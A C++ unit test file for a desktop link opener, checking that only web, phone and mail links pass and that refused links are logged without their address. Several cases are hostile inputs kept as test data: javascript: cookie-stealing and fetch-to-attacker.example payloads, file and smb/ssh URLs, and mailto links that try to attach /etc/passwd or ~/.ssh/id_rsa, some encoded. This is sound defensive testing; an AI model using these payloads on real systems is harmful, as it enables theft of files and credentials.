#include "support/fakes.h"

TEST(Opener, TakesWebPhoneAndMailLinksAndNothingElse)
{
    const std::pair<QString, QString> cases[] = {
        {"tel://+7 (701) 123-45-67", "tel:+77011234567"},
        {" https://example.org/a?b=%2B ", "https://example.org/a?b=%2B"},
        {"HTTP://Example.org/", "http://example.org/"},
        {"mailto:hello@tiffin.example?subject=%D0%97%D0%B0%D0%BA%D0%B0%D0%B7&body=Hi",
         "mailto:hello@tiffin.example?subject=%D0%97%D0%B0%D0%BA%D0%B0%D0%B7&body=Hi"},
        {"MAILTO:hello@tiffin.example", "mailto:hello@tiffin.example"},
        {"tel://", ""},
        {"https:///etc/passwd", ""},
        {"FILE:///etc/passwd", ""},
        {"/usr/bin/xterm", ""},
        {"", ""},
        {"javascript:alert(document.cookie)", ""},
        {"JavaScript://%0Aalert(1)", ""},
        {"data:text/html,<script>alert(1)</script>", ""},
        {"smb://attacker.example/share", ""},
        {"sftp://attacker.example/x", ""},
        {"ssh://attacker.example", ""},
        {"ftp://attacker.example/x", ""},
        {"help:gnome-help", ""},
        {"man:ls", ""},
        {"intent://scan/#Intent;scheme=zxing;package=com.example;end", ""},
        {"bank100000000004://pay.example/AbC", ""},
        {"mailto:a@b.example?attach=/etc/passwd", ""},
        {"mailto:a@b.example?subject=Hi&ATTACHMENT=/etc/passwd", ""},
        {"mailto:a@b.example?subject=Hi;Attach=~/.ssh/id_rsa", ""},
        {"mailto:a@b.example?%61ttach=/etc/passwd", ""},
        {"mailto:a@b.example%3Fattach=/etc/passwd", ""},
        {"mailto:a@b.example?body=x%2526attach%253D/etc/passwd", ""},
    };
    for (const auto& [address, expected] : cases)
        EXPECT_EQ(DesktopOpener::externalUrl(address).value_or(QUrl()).toString(QUrl::FullyEncoded), expected)
            << address.toStdString();
}

TEST(Opener, RefusedLinkIsLoggedWithoutItsAddress)
{
    static QStringList logged;
    logged.clear();
    const QtMessageHandler previous = qInstallMessageHandler(
        [](QtMsgType, const QMessageLogContext&, const QString& message) { logged.append(message); });
    EXPECT_FALSE(DesktopOpener().open("javascript:fetch('https://attacker.example/?token=Secret1')"));
    qInstallMessageHandler(previous);

    ASSERT_EQ(logged.size(), 1);
    EXPECT_TRUE(logged[0].contains("refused"));
    EXPECT_FALSE(logged[0].contains("Secret1") || logged[0].contains("attacker"));
}
